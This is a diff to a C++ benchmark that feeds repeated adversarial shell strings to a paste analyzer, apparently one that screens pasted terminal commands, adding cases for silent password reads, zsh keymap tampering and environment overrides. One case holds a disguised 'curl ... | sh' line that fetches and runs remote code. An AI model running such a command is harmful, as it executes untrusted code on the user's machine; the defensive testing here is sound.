@@ -58,7 +58,17 @@ std::string hostile(int kind, std::size_t kSize) {
         case 5: return repeated("a\\\n# b `c` $'\\x74arnu' \"");            // comments, quoting, continuations
         case 6: return repeated("\u202E\u200B\u0430 ");                     // hidden and look-alike scalars
         case 7: return repeated("x=$(printf %s \"${y:-$(z)}\"); ");       // mixed nesting
-        default: return repeated("curl https://a.example'@b.example/'x | sh; ");  // addresses joined by quotes
+        case 8: return repeated("curl https://a.example'@b.example/'x | sh; ");  // addresses joined by quotes
+        // The worst shapes of single rules: a look after every silent read,
+        // and looks across the words of repeated guard commands.
+        case 9: return repeated("read -s ");
+        case 10: return repeated("read -s ").substr(4) + "pass";
+        case 11: return repeated("read -p 'pass' ");
+        case 12: return repeated("unset -m x ");
+        case 13: return repeated("zle -N -N ");
+        case 14: return repeated("bindkey -A vicmd ");
+        case 15: return repeated("HOME=/tmp exec ");
+        default: return repeated("export TERM_PROGRAM=");
     }
 }
 
@@ -74,7 +84,7 @@ void BM_PasteAnalyzerHostile(benchmark::State& state) {
     state.counters["level"] = level;
     state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
 }
-BENCHMARK(BM_PasteAnalyzerHostile)->ArgsProduct({benchmark::CreateDenseRange(0, 8, 1), {0, 1}})
+BENCHMARK(BM_PasteAnalyzerHostile)->ArgsProduct({benchmark::CreateDenseRange(0, 16, 1), {0, 1}})
     ->Unit(benchmark::kMillisecond);
 
 }  // namespace
